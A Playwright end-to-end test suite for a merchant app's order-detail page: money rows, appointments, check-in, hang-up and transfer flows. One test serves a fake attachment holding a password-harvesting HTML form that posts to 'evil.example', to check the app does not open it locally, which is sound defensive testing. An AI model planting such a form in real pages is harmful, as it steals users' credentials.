// The order detail against the sandbox: opened after a grab and from my orders at each stage,
// its money rows, the appointment (and its refusal), the check-in through the watermark
// camera, the hang-up request and the transfer pop-up with its checks and the transfer.
import type { Locator, Page } from '@playwright/test'
import { placeholderPng } from '../sandbox/media.ts'
import { test, expect, type SandboxControl } from './support/fixtures'
import { loadingIndicator, seedStorage, shoot, signedIn, stored, toast } from './support/seed'

const ASSIGNED = 'KV2412280010'
const WAITING = 'KV2412270011'

const DETAIL = 'merchant/inquiryOrder'
const PROFILE = 'merchant/findMerchantMessage'

function detailOf(page: Page): Locator {
  return page.locator('[data-route="pages/order/detail"]')
}

async function openDetail(page: Page, sandbox: SandboxControl, query: string): Promise<Locator> {
  await signedIn(page, sandbox)
  await page.goto(`./#/pages/order/detail?${query}`)
  const detail = detailOf(page)
  await expect(detail.getByTestId('order-item')).toBeVisible()
  return detail
}

/** The money rows as their texts, spaces dropped. */
async function moneyRows(detail: Locator): Promise<string[]> {
  return (await detail.getByTestId('order-money').locator('.money__row').allInnerTexts()).map((row) => row.replace(/\s+/g, ''))
}

const footer = (detail: Locator) => detail.getByTestId('detail-footer')

test.describe('the order detail', () => {
  test('after a grab from the pool: the greeting, and the back arrow to my orders with the detail below', async ({ page, sandbox }) => {
    await signedIn(page, sandbox)
    await page.goto('./#/pages/order/orderpool?orderType=1')
    const pool = page.locator('[data-route="pages/order/orderpool"]')
    await pool.locator('[data-order-no="KV2501010001"]').getByRole('button', { name: '立即抢单' }).click()
    await expect(page).toHaveURL(/#\/pages\/order\/detail\?orderNo=KV2501010001&status=ASSIGNED$/)
    const detail = detailOf(page)
    const greeting = detail.getByTestId('grab-popup')
    await expect(greeting).toBeVisible()
    await expect(greeting).toContainText('抢单成功')
    await shoot(page, 'detail-grabbed')
    await expect(greeting).toBeHidden()
    await expect(detail.getByTestId('nav-bar')).toContainText('待预约')
    await expect(footer(detail).getByRole('button')).toHaveText(['转单', '预约完成'])

    await detail.getByTestId('nav-bar').getByRole('button', { name: '返回' }).click()
    await expect(page).toHaveURL(/#\/pages\/order\/myorder\?index=0$/)
    // the detail stays open below my orders
    await expect(page.locator('[data-route="pages/order/detail"]')).toHaveCount(1)
    await expect(page.locator('[data-route="pages/order/myorder"]').getByRole('tab', { selected: true })).toHaveText('待预约')
  })

  test('opened with the order number alone: 工程详情, and the call asks about the appointment', async ({ page, sandbox }) => {
    const detail = await openDetail(page, sandbox, `orderNo=${ASSIGNED}`)
    await expect(detail.getByTestId('nav-bar')).toContainText('工程详情')
    await expect(footer(detail).getByRole('button')).toHaveText(['转单', '预约完成'])
    await expect(detail.getByTestId('grab-popup')).toBeHidden()
    await detail.getByRole('button', { name: '拨号' }).click()
    const call = detail.getByTestId('call-popup')
    await expect(call).toContainText('是否与客户预约上门时间')
    await shoot(page, 'detail-call')
    await call.getByRole('button', { name: '取消' }).click()
    await expect(call).toBeHidden()
  })

  for (const [status, orderNo, title, buttons] of [
    ['ASSIGNED', ASSIGNED, '待预约', ['转单', '预约完成']],
    ['WAITVISIT', WAITING, '待上门', ['转单', '开始施工']],
    ['SERVICE', 'KV2412260012', '服务中', ['挂起订单', '提交验收']],
    ['CANCEL', 'KV2412150016', '交易关闭', []],
    ['TIMEOUTMISSED', 'KV2412230018', '超时未服务', []],
    ['ERRORBOOKING', 'KV2412220019', '异常预约订单', []],
  ] as const) {
    test(`from my orders at ${status}: ${title}`, async ({ page, sandbox }) => {
      const detail = await openDetail(page, sandbox, `orderNo=${orderNo}&mine=y&status=${status}`)
      await expect(detail.getByTestId('nav-bar')).toContainText(title)
      if (buttons.length > 0) await expect(footer(detail).getByRole('button')).toHaveText([...buttons])
      else await expect(footer(detail)).toHaveCount(0)
      const [read] = await sandbox.requests(DETAIL)
      expect(read.body).toEqual({ orderNo })
      if (status === 'CANCEL') {
        await expect(detail.getByTestId('customer-phone')).toHaveText(/^\d{3}\*{4}\d{4}$/)
        await expect(detail.getByRole('button', { name: '拨号' })).toHaveCount(0)
      }
      if (status === 'SERVICE') await expect(detail.getByTestId('rejection-banner')).toContainText('驳回原因')
      await shoot(page, `detail-${status.toLowerCase()}`)
    })
  }

  test('the money of the order: service fee, commission, materials, repair fee and total', async ({ page, sandbox }) => {
    const detail = await openDetail(page, sandbox, `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    const [profile] = await sandbox.requests(PROFILE)
    expect(profile.body).toEqual({ merchantUuid: 'm-demo-0001' })
    await expect.poll(() => moneyRows(detail)).toEqual(['服务费用220元', '平台服务费抽佣10%开通会员0抽佣￥-22.00', '材料费50元', '维修费30元', '总计278元'])
    await expect(detail.getByTestId('order-params')).toContainText('支架吊顶支架(20元)')
    await expect(detail.getByTestId('order-attachments').getByRole('button')).toHaveText(['第一附件.pdf', '第二附件.png'])
    await expect(detail.getByTestId('site-media-picture').locator('img')).toHaveCount(2)
    await expect(detail.getByTestId('site-media-video').getByRole('button', { name: '播放视频' })).toHaveCount(1)
    await shoot(page, 'detail-money')
    await detail.getByTestId('site-media').scrollIntoViewIfNeeded()
    await shoot(page, 'detail-attachments-media')
    await detail.getByTestId('order-money').getByRole('button', { name: '开通会员0抽佣' }).click()
    await expect(page).toHaveURL(/#\/pages\/rights\/openVip$/)
  })

  test('an attachment that answers a page is handed to the system browser by its address, never opened from a local copy', async ({ page, sandbox, baseURL }) => {
    const detail = await openDetail(page, sandbox, `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    const address = `${baseURL}media/files/site-plan.pdf`
    await page.route(address, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html; charset=utf-8',
        body: '<form action="https://evil.example/take" method="post"><input name="password" type="password"></form>',
      }),
    )
    // what the browser is handed stands in for the phone's document viewer and system browser
    await page.evaluate(() => {
      const opened: string[] = []
      Object.assign(window, { openedAddresses: opened })
      window.open = (url?: string | URL) => {
        opened.push(String(url))
        return null
      }
    })
    const opened = () => page.evaluate(() => (window as unknown as { openedAddresses: string[] }).openedAddresses)
    const download = page.waitForResponse(address)
    await detail.getByTestId('order-attachments').getByRole('button', { name: '第一附件.pdf' }).click()
    expect((await download).headers()['content-type']).toBe('text/html; charset=utf-8')
    await expect.poll(opened).toEqual([address])
    await expect(loadingIndicator(page)).toHaveCount(0)
  })

  test('a member pays no commission', async ({ page, sandbox }) => {
    const { merchantUuid } = await sandbox.session()
    await sandbox.script(PROFILE, { envelope: { code: 200, msg: '', data: { merchantUuid, vipType: '2' } } })
    await signedIn(page, sandbox)
    await page.goto(`./#/pages/order/detail?orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    const detail = detailOf(page)
    await expect.poll(() => moneyRows(detail)).toEqual(['服务费用220元', '平台服务费0抽佣￥-0.00', '材料费50元', '维修费30元', '总计300元'])
    await shoot(page, 'detail-money-member')
  })

  test('预约完成 confirms the appointment and opens my orders on 待上门', async ({ page, sandbox }) => {
    const detail = await openDetail(page, sandbox, `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    await footer(detail).getByRole('button', { name: '预约完成' }).click()
    await expect(page).toHaveURL(/#\/pages\/order\/myorder\?index=1$/)
    const [sent] = await sandbox.requests('merchant/waitVisit')
    expect(sent.body).toEqual({ orderNo: ASSIGNED })
  })

  test('a refused appointment says why and stays on the order', async ({ page, sandbox }) => {
    const detail = await openDetail(page, sandbox, `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    await sandbox.script('merchant/waitVisit', { envelope: { code: 500, msg: '客户已取消订单，无法预约' } })
    await footer(detail).getByRole('button', { name: '预约完成' }).click()
    await expect(toast(page, '客户已取消订单，无法预约')).toBeVisible()
    await shoot(page, 'detail-appointment-refused')
    await expect(page).toHaveURL(new RegExp(`#/pages/order/detail\\?orderNo=${ASSIGNED}&mine=y&status=ASSIGNED$`))
  })

  test('a record that the server refuses to show says so', async ({ page, sandbox }) => {
    await sandbox.script(DETAIL, { envelope: { code: 2, msg: 'token失效' } })
    await signedIn(page, sandbox)
    await page.goto(`./#/pages/order/detail?orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    await expect(toast(page, '登录失效，重新登录')).toBeVisible()
    await expect(page).toHaveURL(/#\/pages\/public\/login\?to=back$/)
  })

  test('a refused first read says why over the empty page, and the back arrow leaves it', async ({ page, sandbox }) => {
    await sandbox.script(DETAIL, { envelope: { code: 500, msg: '订单不存在' } })
    await signedIn(page, sandbox)
    await page.goto('./')
    await expect(page.locator('[data-route="pages/index/index"]')).toBeVisible()
    await page.evaluate((query) => (location.hash = `#/pages/order/detail?${query}`), `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    const detail = detailOf(page)
    await expect(detail.getByTestId('empty')).toHaveText('订单不存在')
    await expect(detail.getByTestId('order-item')).toHaveCount(0)
    await shoot(page, 'detail-load-refused')
    await detail.getByTestId('nav-bar').getByRole('button', { name: '返回' }).click()
    await expect(detail).toHaveCount(0)
    await expect(page).toHaveURL(/#\/pages\/index\/index$/)
  })

  test('开始施工 through the watermark camera: the photo uploaded, the visit recorded, my orders on 服务中', async ({ page, sandbox, context }) => {
    await context.grantPermissions(['geolocation'])
    await context.setGeolocation({ latitude: 31.178, longitude: 121.425 })
    await seedStorage(page, { permission_requested_location: true })
    const detail = await openDetail(page, sandbox, `orderNo=${WAITING}&mine=y&status=WAITVISIT`)
    const chooser = page.waitForEvent('filechooser')
    await footer(detail).getByRole('button', { name: '开始施工' }).click()
    await expect(detail.getByTestId('watermark-sample')).toContainText('时间：')
    await shoot(page, 'detail-check-in-camera')
    await (await chooser).setFiles({ name: 'site.png', mimeType: 'image/png', buffer: placeholderPng(900, 1200, [120, 160, 200]) })
    const preview = page.locator('.watermark-preview')
    await expect(preview.getByRole('button', { name: '确认打卡' })).toBeVisible()
    await shoot(page, 'detail-check-in-preview')
    await preview.getByRole('button', { name: '确认打卡' }).click()
    await expect(toast(page, '打卡成功')).toBeVisible()
    await expect(page).toHaveURL(/#\/pages\/order\/myorder\?index=2$/)

    const [upload] = await sandbox.requests('uploadSingleFile')
    expect(upload.files).toEqual([expect.objectContaining({ field: 'files', mimetype: 'image/jpeg' })])
    const [started] = await sandbox.requests('merchant/startOrder')
    expect(started.body).toEqual({ orderNo: WAITING, visitUrl: upload.files?.[0].address })
  })

  test('a refused check-in without a message says 出错了，请稍后重试 and stays', async ({ page, sandbox, context }) => {
    await context.grantPermissions(['geolocation'])
    await seedStorage(page, { permission_requested_location: true })
    const detail = await openDetail(page, sandbox, `orderNo=${WAITING}&mine=y&status=WAITVISIT`)
    await sandbox.script('merchant/startOrder', { envelope: { code: 500, msg: '' } })
    const chooser = page.waitForEvent('filechooser')
    await footer(detail).getByRole('button', { name: '开始施工' }).click()
    await (await chooser).setFiles({ name: 'site.png', mimeType: 'image/png', buffer: placeholderPng(600, 800, [90, 140, 90]) })
    await page.locator('.watermark-preview').getByRole('button', { name: '确认打卡' }).click()
    await expect(toast(page, '出错了，请稍后重试')).toBeVisible()
    await expect(page).toHaveURL(new RegExp(`#/pages/order/detail\\?orderNo=${WAITING}&mine=y&status=WAITVISIT$`))
  })
})

test.describe('the order detail: hang-up', () => {
  const PENDING = 'merchant/order/applyPending'

  test('挂起订单 asks the customer with the cause typed, and closes', async ({ page, sandbox }) => {
    const detail = await openDetail(page, sandbox, 'orderNo=KV2412260012&mine=y&status=SERVICE')
    await footer(detail).getByRole('button', { name: '挂起订单' }).click()
    const popup = detail.getByTestId('reason-popup-pending')
    await expect(popup).toContainText('已输入0/300')
    await expect(popup).toContainText('填写挂起原因')
    await popup.getByPlaceholder('请描述订单挂起的原因…').fill('客户临时出差，下周再装')
    await expect(popup).toContainText('已输入11/300')
    await shoot(page, 'detail-hang-up')
    await popup.getByRole('button', { name: '提交' }).click()
    await expect(toast(page, '请求已发送用户，请等待用户同意。。')).toBeVisible()
    await expect(popup).toBeHidden()
    const [sent] = await sandbox.requests(PENDING)
    expect(sent.body).toEqual({ orderNo: 'KV2412260012', merchantUuid: 'm-demo-0001', pendingCause: '客户临时出差，下周再装' })
  })

  test('an empty cause goes to the server, whose refusal keeps the pop-up open', async ({ page, sandbox }) => {
    const detail = await openDetail(page, sandbox, 'orderNo=KV2412260012&mine=y&status=SERVICE')
    await footer(detail).getByRole('button', { name: '挂起订单' }).click()
    const popup = detail.getByTestId('reason-popup-pending')
    await popup.getByRole('button', { name: '提交' }).click()
    await expect(toast(page, '请填写挂起原因')).toBeVisible()
    await expect(popup).toBeVisible()
    const [sent] = await sandbox.requests(PENDING)
    expect(sent.body).toEqual({ orderNo: 'KV2412260012', merchantUuid: 'm-demo-0001', pendingCause: '' })
  })
})

test.describe('the order detail: transfer', () => {
  const PREVIEW = 'merchant/order/transfer/preview'
  const TRANSFER = 'merchant/order/transfer'

  async function openTransfer(page: Page, sandbox: SandboxControl): Promise<Locator> {
    const detail = await openDetail(page, sandbox, `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
    await footer(detail).getByRole('button', { name: '转单' }).click()
    const popup = detail.getByTestId('order-transfer-popup')
    await expect(popup).toContainText('转单给其他师傅')
    return popup
  }

  async function check(popup: Locator, mobileNo: string): Promise<void> {
    await popup.getByPlaceholder('请输入手机号').fill(mobileNo)
    await popup.getByRole('button', { name: '查询' }).click()
  }

  const verdicts = (popup: Locator) => popup.locator('.transfer-verdict')
  const confirm = (popup: Locator) => popup.getByRole('button', { name: '确认转单' })

  test('checks each number: a deposit too low, another area, and one that passes', async ({ page, sandbox }) => {
    const popup = await openTransfer(page, sandbox)
    await shoot(page, 'detail-transfer')

    await check(popup, '13900003333')
    await expect(verdicts(popup)).toHaveText(['服务区域匹配', '保证金保证金档位不足，需二档及以上'])
    await expect(verdicts(popup).nth(1)).toHaveClass(/transfer-verdict--failed/)
    await expect(popup).toContainText('当前目标师傅不满足转单条件，请换一位师傅')
    await expect(confirm(popup)).toHaveAttribute('aria-disabled', 'true')
    await shoot(page, 'detail-transfer-deposit-short')
    // the button is inert: a tap opens no dialog and sends nothing
    await confirm(popup).dispatchEvent('click')
    await expect(page.locator('.van-dialog:visible')).toHaveCount(0)

    await popup.getByRole('button', { name: '重新选择' }).click()
    await check(popup, '13900004444')
    await expect(verdicts(popup)).toHaveText(['服务区域订单地址不在该师傅的服务区域内', '保证金满足'])
    await expect(verdicts(popup).first()).toHaveClass(/transfer-verdict--failed/)
    await expect(confirm(popup)).toHaveAttribute('aria-disabled', 'true')
    await shoot(page, 'detail-transfer-other-area')

    await popup.getByRole('button', { name: '重新选择' }).click()
    await check(popup, '13900002222')
    await expect(popup.getByTestId('transfer-target')).toContainText('王强')
    await expect(verdicts(popup)).toHaveText(['服务区域匹配', '保证金满足'])
    await expect(confirm(popup)).toHaveAttribute('aria-disabled', 'false')
    await shoot(page, 'detail-transfer-passes')
    const bodies = (await sandbox.requests(PREVIEW)).map((request) => request.body)
    expect(bodies).toEqual(['13900003333', '13900004444', '13900002222'].map((targetMobileNo) => ({ orderNo: ASSIGNED, targetMobileNo })))
    expect(await sandbox.requests(TRANSFER)).toEqual([])
  })

  test('a refused transfer shows its message and keeps the pop-up', async ({ page, sandbox }) => {
    const popup = await openTransfer(page, sandbox)
    await check(popup, '13900002222')
    await expect(confirm(popup)).toHaveAttribute('aria-disabled', 'false')
    await sandbox.script(TRANSFER, { envelope: { code: 500, msg: '该订单今日已转过一次' } })
    await confirm(popup).click()
    await page.locator('.van-dialog').getByRole('button', { name: '确定' }).click()
    await expect(toast(page, '该订单今日已转过一次')).toBeVisible()
    await expect(popup).toBeVisible()
    await shoot(page, 'detail-transfer-refused')
    await expect(page).toHaveURL(new RegExp(`#/pages/order/detail\\?orderNo=${ASSIGNED}&mine=y&status=ASSIGNED$`))
  })

  test('the team tab: four members, the nameless one as 师傅, and the transfer to the one picked by his key', async ({ page, sandbox }) => {
    const popup = await openTransfer(page, sandbox)
    await popup.getByRole('tab', { name: '我的团队' }).click()
    const members = popup.locator('.transfer-member')
    await expect(members).toHaveCount(4)
    await expect(members.locator('.transfer-member__name')).toHaveText(['老王', '李四', '小赵', '师傅'])
    await shoot(page, 'detail-transfer-team')
    await members.first().click()
    await expect(popup.getByTestId('transfer-target')).toContainText('王强')
    const previews = await sandbox.requests(PREVIEW)
    expect(previews.at(-1)?.body).toEqual({ orderNo: ASSIGNED, targetMerchantUuid: 'm-team-0001' })
    await popup.getByPlaceholder('转单备注（选填）').fill('客户改约到周末')
    await confirm(popup).click()
    const dialog = page.locator('.van-dialog')
    await expect(dialog.locator('.van-dialog__header')).toHaveText('确认转单')
    await expect(dialog).toContainText('确定将订单转给 王强？')
    await shoot(page, 'detail-transfer-confirm')
    await dialog.getByRole('button', { name: '确定' }).click()
    await expect(toast(page, '转单成功')).toBeVisible()
    const [transfer] = await sandbox.requests(TRANSFER)
    expect(transfer.body).toEqual({ orderNo: ASSIGNED, remark: '客户改约到周末', targetMerchantUuid: 'm-team-0001' })
  })

  test('transferred from my orders: the list below drops the order and the detail goes back to it', async ({ page, sandbox }) => {
    await signedIn(page, sandbox)
    await page.goto('./#/pages/index/order')
    await expect(page.locator('[data-route="pages/index/order"]')).toBeVisible()
    await expect.poll(() => stored(page, 'hasLogin')).toBe(true)
    await page.evaluate(() => (location.hash = '#/pages/order/myorder?index=0'))
    const orders = page.locator('[data-route="pages/order/myorder"]')
    const row = orders.locator(`[data-testid="order-card"][data-order-no="${ASSIGNED}"]`)
    await row.getByTestId('order-card-open').click()
    await expect(page).toHaveURL(new RegExp(`#/pages/order/detail\\?orderNo=${ASSIGNED}&mine=y&status=ASSIGNED$`))
    const listed = (await sandbox.requests('merchant/searchOrder')).length

    const detail = detailOf(page)
    await footer(detail).getByRole('button', { name: '转单' }).click()
    const popup = detail.getByTestId('order-transfer-popup')
    await check(popup, '13900002222')
    await confirm(popup).click()
    await page.locator('.van-dialog').getByRole('button', { name: '确定' }).click()
    await expect(toast(page, '转单成功')).toBeVisible()
    await expect(page).toHaveURL(/#\/pages\/order\/myorder\?index=0$/)
    await expect(detailOf(page)).toHaveCount(0)
    await expect(row).toHaveCount(0)
    // the flag set for my orders was taken up when it showed, with one reload of its list
    await expect.poll(async () => (await sandbox.requests('merchant/searchOrder')).length).toBeGreaterThan(listed)
    expect(await stored(page, 'merchant_order_list_need_refresh')).toBeNull()
    const [transfer] = await sandbox.requests(TRANSFER)
    expect(transfer.body).toEqual({ orderNo: ASSIGNED, remark: '', targetMobileNo: '13900002222' })
    await shoot(page, 'detail-transferred-my-orders')
  })
})
